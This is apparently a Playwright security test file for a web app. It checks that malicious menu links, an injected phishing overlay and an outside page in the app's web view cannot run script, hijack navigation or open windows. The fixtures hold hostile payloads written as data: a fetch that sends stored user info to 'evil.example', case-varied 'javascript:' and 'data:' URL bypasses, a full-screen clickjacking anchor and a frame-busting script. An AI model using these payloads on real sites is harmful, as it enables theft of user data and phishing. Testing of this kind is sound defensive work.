import type { Page, Request } from '@playwright/test'
import { expect, openApp, signInAs, test, type Service } from '../fixtures'

// Hostile links and pages as the service or an outside site could send them.
const STEAL = "fetch('https://evil.example/steal?'+encodeURIComponent(parent.localStorage.getItem('nv:userInfo')))"
const PHISH = '<a href="https://evil.example/phish" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;opacity:.01">.</a>'

const home = (page: Page) => page.locator('[data-route="pages/index/index"]')
const routes = (page: Page) => page.evaluate(() => (window as any).__nuvolie__.pages().map((p: { route: string }) => p.route) as string[])

/** Every request that leaves for the outside host; its pages are played here. */
async function outside(page: Page, pages: Record<string, string> = {}): Promise<Request[]> {
  const seen: Request[] = []
  await page.route('https://evil.example/**', async (route) => {
    seen.push(route.request())
    const path = new URL(route.request().url()).pathname
    await route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: pages[path] ?? '<!doctype html><title>外站</title><p>外站页面</p>' })
  })
  return seen
}

async function script(service: Service, op: string, data: unknown, times?: number): Promise<void> {
  await service.control('script', { op, reply: { code: 1, msg: '', data }, times })
}

async function openHome(page: Page, service: Service): Promise<void> {
  await signInAs(page, service, 'richang')
  await openApp(page)
  await expect(home(page).locator('.home__card').first()).toBeVisible()
}

test.describe('links run no script and leave the app the app', () => {
  test.beforeEach(async ({ service }) => {
    await service.control('reset')
  })

  test('a tool-menu link that is a script opens nothing and sends nothing away', async ({ page, service }) => {
    const away = await outside(page)
    const errors: string[] = []
    page.on('pageerror', (e) => errors.push(e.message))
    const links = [`javascript:${STEAL}//http`, `JaVaScRiPt:${STEAL}//http`, ` javascript:${STEAL}//http`, `#opentb#javascript:${STEAL}//http`]
    await script(service, 'Index/getCmenu', {
      cmenu: links.map((link, i) => ({ title: `工具${i}`, image: '', color: '', link })),
      menu: [{ name: '生活工具', list: [{ title: '数据', image: '', color: '', link: `data:text/html,<script>${STEAL}</script>//http` }] }],
    })
    await openHome(page, service)
    const before = await routes(page)
    for (const name of ['工具0', '工具1', '工具2', '工具3', '数据']) {
      await home(page).locator('.cmenu__item', { hasText: name }).first().click()
    }
    await page.waitForTimeout(800)
    expect(await routes(page)).toEqual(before)
    expect(away).toEqual([])
    expect(page.url().startsWith(service.url)).toBe(true)
    expect(errors).toEqual([])
  })

  test('a link in a search row neither covers the tab nor navigates the app; a tap on it opens the web view', async ({ page, service }) => {
    const away = await outside(page)
    await script(service, 'Community/getaclist', [
      { id: 4001, lei: 1, title: `标题 ${PHISH} 结尾`, info: '正文 <b>加粗</b>', isSearch: 1, image: [], u: { nickname: '某人', avatar: '' } },
    ])
    await openHome(page, service)
    const link = home(page).locator('.acd__title a').first()
    await expect(link).toBeAttached()
    await expect(link).not.toHaveAttribute('href', /.*/)
    const box = await link.boundingBox()
    expect(box && box.width * box.height).toBeLessThan(2000)
    // a tap in the middle of the tab meets the tab, not the link
    const hit = await page.evaluate(() => document.elementFromPoint(187, 400)?.closest('a') ?? null)
    expect(hit).toBeNull()
    // the link is a dot in the text: its click is sent to it directly rather than aimed at it
    await link.dispatchEvent('click')
    await expect.poll(() => routes(page)).toContain('pages/jump/jump')
    expect(page.url().startsWith(service.url)).toBe(true)
    const frame = page.locator('[data-route="pages/jump/jump"]:visible iframe')
    await expect(frame).toHaveAttribute('src', 'https://evil.example/phish')
    await expect.poll(() => away.map((r) => r.url())).toContain('https://evil.example/phish')
    // the post itself did not open as well
    expect(await routes(page)).not.toContain('pages/article/article')
  })

  test('an outside page in the web view can neither replace the app nor open a window', async ({ page, service, context }) => {
    const away = await outside(page, {
      '/frame': `<!doctype html><title>外站</title><p id="p">外站页面</p><script>
        var out = [];
        try { top.location.href = 'https://evil.example/gone'; out.push('top') } catch (e) { out.push('top blocked') }
        try { var w = window.open('https://evil.example/pop'); out.push(w ? 'popup' : 'popup blocked') } catch (e) { out.push('popup blocked') }
        document.getElementById('p').textContent = out.join(',');
      </script>`,
    })
    const popups: string[] = []
    context.on('page', (p) => popups.push(p.url()))
    await openHome(page, service)
    await page.evaluate(() => (window as any).__nuvolie__.extra.open.openwin('https://evil.example/frame'))
    const inner = page.frameLocator('[data-route="pages/jump/jump"]:visible iframe')
    await expect(inner.locator('#p')).toContainText('popup blocked')
    await page.waitForTimeout(500)
    expect(page.url().startsWith(service.url)).toBe(true)
    await expect(home(page)).toBeAttached()
    expect(popups).toEqual([])
    expect(away.map((r) => new URL(r.url()).pathname)).toEqual(['/frame'])
    await expect(page.locator('[data-route="pages/jump/jump"]:visible iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-forms allow-same-origin')
  })
})
